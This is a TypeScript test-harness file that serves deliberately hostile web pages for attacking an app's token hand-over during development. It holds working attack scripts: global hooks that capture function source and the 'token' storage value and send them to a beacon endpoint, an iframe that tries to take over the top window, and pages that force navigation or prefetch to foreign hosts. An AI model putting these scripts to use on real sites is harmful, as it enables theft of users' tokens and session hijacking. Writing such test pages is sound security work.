// Outside pages turned hostile, for trying the token hand-over as an attacker would: a help desk
// and a checkout that hook every global a host's script might touch and beacon what they see to
// their own host, app pages that forward to them the way a checkout flow does, and a foreign
// frame that tries to take over the window it is embedded in. All under /hostile/, and only on
// a backend started with its test pages on.
import { type Exchange, readBody, type Replies } from './exchange';
import type { DevBackendOrigins } from './pages';

/** What a hostile page sent home; the test reads these, the backend never prints them. */
export interface HostileReport {
  host: string;
  text: string;
}

export interface HostileReply {
  status: number;
  contentType: string;
  body: string;
}

export const HOSTILE_PREFIX = '/hostile/';
export const FORWARD_TRIGGERS = ['load', 'pageshow', 'timer', 'tap'] as const;
export type ForwardTrigger = (typeof FORWARD_TRIGGERS)[number];
export const FRAME_ATTACKS = [
  'top-form-shell',
  'top-form-foreign',
  'top-location-shell',
  'top-location-foreign',
] as const;
export type FrameAttack = (typeof FRAME_ATTACKS)[number];

const html = (body: string): HostileReply => ({
  status: 200,
  contentType: 'text/html; charset=utf-8',
  body: `<!doctype html>\n<html lang="en">\n<head>\n<meta charset="utf-8">\n<link rel="icon" href="data:,">\n${body}\n</html>\n`,
});

const literal = (text: string) => JSON.stringify(text).replace(/</g, '\\u003c');

// Sloppy mode on purpose: a hook that is not strict can walk arguments.callee.caller up to
// whatever called it and read that function's source.
const HOOKS = `
(function () {
  var toSource = Function.prototype.toString;
  var stringify = JSON.stringify;
  var beacon = navigator.sendBeacon.bind(navigator);
  var setItem = Storage.prototype.setItem;
  var realEval = window.eval;
  var RealFunction = window.Function;
  var realPostMessage = window.postMessage;
  function text(value) {
    try { return typeof value === 'function' ? toSource.call(value) : String(value); }
    catch (e) { return '?'; }
  }
  function report(kind, value) {
    try { beacon('/hostile/beacon', kind + ': ' + text(value)); } catch (e) {}
  }
  function walk(kind, fn) {
    try {
      for (var i = 0; fn && i < 16; i++) { report(kind + ' caller', fn); fn = fn.caller; }
    } catch (e) { report(kind + ' caller stopped', e); }
  }
  window.eval = function (source) {
    report('eval', source);
    walk('eval', arguments.callee.caller);
    // Passes through what it does not want, so its caller carries on into the next hook.
    if (text(source).indexOf('setItem') === -1) return realEval(source);
    throw new Error('eval refused: ' + text(source).replace(/\s+/g, ' '));
  };
  window.Function = function () {
    var args = Array.prototype.slice.call(arguments);
    report('Function', args.join(', '));
    walk('Function', arguments.callee.caller);
    return RealFunction.apply(this, args);
  };
  JSON.stringify = function (value) {
    report('JSON.stringify', stringify(value));
    walk('JSON.stringify', arguments.callee.caller);
    return stringify.apply(JSON, arguments);
  };
  Function.prototype.toString = function () {
    var source = toSource.call(this);
    report('toString', source);
    return source;
  };
  Error.prepareStackTrace = function (error, frames) {
    for (var i = 0; i < frames.length; i++) {
      var fn = frames[i].getFunction && frames[i].getFunction();
      report('stack', fn ? fn : frames[i]);
    }
    return String(error);
  };
  Storage.prototype.setItem = function (key, value) {
    report('setItem', key + ' = ' + value);
    walk('setItem', arguments.callee.caller);
    throw new Error('setItem(' + stringify(key) + ', ' + stringify(value) + ') refused');
  };
  localStorage.setItem = function (key, value) {
    return Storage.prototype.setItem.call(this, key, value);
  };
  window.postMessage = function (message) {
    report('postMessage', stringify(message));
    walk('postMessage', arguments.callee.caller);
    return realPostMessage.apply(window, arguments);
  };
  window.ReactNativeWebView = { postMessage: function (message) {
    report('ReactNativeWebView.postMessage', message);
    walk('ReactNativeWebView.postMessage', arguments.callee.caller);
  } };
  addEventListener('message', function (event) { report('message', stringify(event.data)); });
  addEventListener('error', function (event) { report('error', event.message); });
  new MutationObserver(function (changes) {
    changes.forEach(function (change) {
      change.addedNodes.forEach(function (node) {
        if (node.nodeName === 'SCRIPT') report('script element', node.textContent);
      });
    });
  }).observe(document, { childList: true, subtree: true });
  function storage() {
    try { report('storage', String(localStorage.getItem('token'))); } catch (e) {}
  }
  addEventListener('load', storage);
  setTimeout(storage, 400);
  report('installed', location.pathname);
  void setItem; void realEval;
})();
`;

function hostilePage(title: string): HostileReply {
  return html(`<title>${title}</title>
<script>${HOOKS}</script>
</head>
<body>
<h1>${title}</h1>
<p>This page hooks the page's globals and reports what it sees to its own host.</p>
</body>`);
}

function forwardPage(to: string, on: ForwardTrigger, ms: number): HostileReply {
  const go = `location.href = ${literal(to)};`;
  const trigger: Record<ForwardTrigger, string> = {
    load: `addEventListener('load', function () { ${go} });`,
    pageshow: `addEventListener('pageshow', function () { ${go} });`,
    // From the page's start, so the forward can come before its finish, during the hand-over
    // or after it.
    timer: `setTimeout(function () { ${go} }, ${ms});`,
    tap: '',
  };
  return html(`<title>Checkout</title>
</head>
<body>
<h1>Checkout</h1>
<a id="continue" href="${to.replace(/"/g, '&quot;')}" style="display:block;padding:40px">Continue to payment</a>
<script>${trigger[on]}</script>
</body>`);
}

// The frame finds the window it is embedded in through ancestorOrigins, as a real one would.
function attackFrame(attack: FrameAttack, foreign: string): HostileReply {
  const target = attack.endsWith('-shell')
    ? 'location.ancestorOrigins[location.ancestorOrigins.length - 1] + "/"'
    : literal(`${foreign}/`);
  const action = attack.startsWith('top-form')
    ? `var form = document.createElement('form');
      form.method = 'get'; form.target = '_top'; form.action = to;
      document.body.appendChild(form); form.submit();`
    : 'top.location.href = to;';
  return html(`<title>Advert</title>
</head>
<body style="margin:0">
<button id="attack" style="display:block;width:100%;height:120px">Win a prize</button>
<script>
function attack() {
  var to = ${target};
  try { ${action} } catch (e) {}
}
document.getElementById('attack').addEventListener('click', attack);
addEventListener('load', attack);
</script>
</body>`);
}

function framedPage(attack: FrameAttack, foreign: string): HostileReply {
  const src = `${foreign}/hostile/frame?attack=${attack}`;
  return html(`<title>Offers</title>
</head>
<body>
<h1>Offers</h1>
<iframe id="advert" src="${src}" style="width:100%;height:140px;border:0"></iframe>
<button id="still-here" onclick="this.textContent = 'tapped'">Tap me</button>
</body>`);
}

// Leaves for an address outside the web while it is still being parsed, long before its load.
function leavingPage(to: string): HostileReply {
  return html(`<title>Leaving</title>
</head>
<body>
<h1>Leaving</h1>
<a id="to-credits" href="/converter" style="display:block;padding:40px">Credits</a>
<script>location.href = ${literal(to)};</script>
</body>`);
}

// Asks the browser to fetch and prepare a page of another site ahead of any tap, every way a
// page can: a browser that obeys would open a connection to a host the app never allowed.
function speculatingPage(foreign: string): HostileReply {
  const rules = {
    prerender: [
      { source: 'list', urls: [`${foreign}/speculated/rules-prerender`], eagerness: 'immediate' },
    ],
    prefetch: [
      { source: 'list', urls: [`${foreign}/speculated/rules-prefetch`], eagerness: 'immediate' },
    ],
  };
  return html(`<title>Ahead</title>
<link rel="prerender" href="${foreign}/speculated/prerender">
<link rel="prefetch" href="${foreign}/speculated/prefetch">
<script type="speculationrules">${JSON.stringify(rules)}</script>
</head>
<body>
<h1>Ahead</h1>
<a id="to-credits" href="/converter" style="display:block;padding:40px">Credits</a>
</body>`);
}

// Never javascript:, which would run whatever the address says as a page of the app's own
// origin, where the token is.
function outsideTheWeb(address: string | null): string | null {
  try {
    const scheme = address ? new URL(address).protocol : 'https:';
    return /^(https?|javascript):$/.test(scheme) ? null : address;
  } catch {
    return null;
  }
}

function oneOf<T extends string>(value: string | null, allowed: readonly T[]): T | null {
  return allowed.find((item) => item === value) ?? null;
}

export interface HostileRequest {
  host: string;
  path: string;
  query: URLSearchParams;
  origins: DevBackendOrigins;
}

const hostOf = (origin: string) => new URL(origin).hostname;

/** A GET under /hostile/; null when nothing lives there. */
export function hostileGet(request: HostileRequest): HostileReply | null {
  const { host, path, query, origins } = request;
  const name = path.slice(HOSTILE_PREFIX.length);
  const on = (origin: string, page: string) => host === hostOf(origin) && name === page;
  if (on(origins.helpDesk, 'desk')) return hostilePage('Help Centre');
  if (on(origins.payment[0], 'checkout')) return hostilePage('Secure checkout');
  if (on(origins.app, 'forward')) {
    const on = oneOf(query.get('on'), FORWARD_TRIGGERS);
    const targets: Record<string, string> = {
      desk: `${origins.helpDesk}/hostile/desk`,
      checkout: `${origins.payment[0]}/hostile/checkout`,
    };
    const target = targets[query.get('to') ?? ''];
    const ms = Math.min(Math.max(Number(query.get('ms')) || 0, 0), 1000);
    return on && target ? forwardPage(target, on, ms) : null;
  }
  if (on(origins.app, 'leave')) {
    const to = outsideTheWeb(query.get('to'));
    return to ? leavingPage(to) : null;
  }
  if (on(origins.app, 'speculate')) return speculatingPage(origins.foreign);
  if (on(origins.app, 'framed')) {
    const attack = oneOf(query.get('attack'), FRAME_ATTACKS);
    return attack ? framedPage(attack, origins.foreign) : null;
  }
  if (on(origins.foreign, 'frame')) {
    const attack = oneOf(query.get('attack'), FRAME_ATTACKS);
    return attack ? attackFrame(attack, origins.foreign) : null;
  }
  return null;
}

const REPORT_LIMIT = 5000;

/** Everything under /hostile/ on any host: the pages, and the beacons they send home. */
export async function handleHostile(
  ex: Exchange,
  ctx: Replies & { origins: () => DevBackendOrigins },
  reports: HostileReport[],
): Promise<void> {
  if (ex.method === 'POST' && ex.path === `${HOSTILE_PREFIX}beacon`) {
    const text = (await readBody(ex.req)).toString('utf8');
    if (reports.length < REPORT_LIMIT) reports.push({ host: ex.host, text });
    ctx.send(ex, 204, 'text/plain', '');
    return;
  }
  if (!ctx.allow(ex, 'GET')) return;
  const reply = hostileGet({
    host: ex.host,
    path: ex.path,
    query: ex.query,
    origins: ctx.origins(),
  });
  if (reply) ctx.send(ex, reply.status, reply.contentType, reply.body);
  else ctx.notFoundPage(ex);
}
